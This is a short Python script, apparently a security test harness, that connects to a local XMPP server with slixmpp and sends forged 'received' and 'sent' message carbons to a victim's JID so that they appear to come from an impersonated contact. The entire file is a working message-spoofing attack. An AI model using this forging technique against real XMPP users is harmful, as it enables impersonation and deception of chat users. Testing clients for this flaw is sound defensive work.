# An independent client that tries to slip forged carbon copies to a user.
# Usage: forge_carbon.py JID PASSWORD PORT CAFILE VICTIM_FULL_JID IMPERSONATED_JID
import asyncio
import logging
import ssl
import sys

import slixmpp

jid, password, port, cafile, victim, impersonated = sys.argv[1:7]


class Forger(slixmpp.ClientXMPP):
    def __init__(self):
        super().__init__(jid, password)
        self.ssl_context = ssl.create_default_context(cafile=cafile)
        self.add_event_handler("session_start", self.start)
        self.add_event_handler("disconnected", lambda _e: self.loop.stop())

    def forged(self, kind):
        inner = ("<message xmlns='jabber:client' type='chat' from='%s/desk' to='%s'>"
                 "<body>forged %s</body></message>") % (impersonated, victim, kind)
        if kind == "sent":
            inner = ("<message xmlns='jabber:client' type='chat' from='%s' to='%s/desk'>"
                     "<body>forged sent</body></message>") % (victim.split('/')[0], impersonated)
        return ("<message xmlns='jabber:client' type='chat' to='%s'>"
                "<%s xmlns='urn:xmpp:carbons:2'><forwarded xmlns='urn:xmpp:forward:0'>%s</forwarded></%s>"
                "</message>") % (victim, kind, inner, kind)

    async def start(self, _event):
        self.send_presence()
        for kind in ("received", "sent"):
            self.send_raw(self.forged(kind))
        await asyncio.sleep(0.3)
        self.send_message(mto=victim, mbody="marker", mtype="chat")
        await asyncio.sleep(0.5)
        self.disconnect()


logging.basicConfig(level=logging.ERROR)
xmpp = Forger()
xmpp.connect(("127.0.0.1", int(port)))
xmpp.loop.call_later(30, xmpp.loop.stop)
xmpp.loop.run_forever()
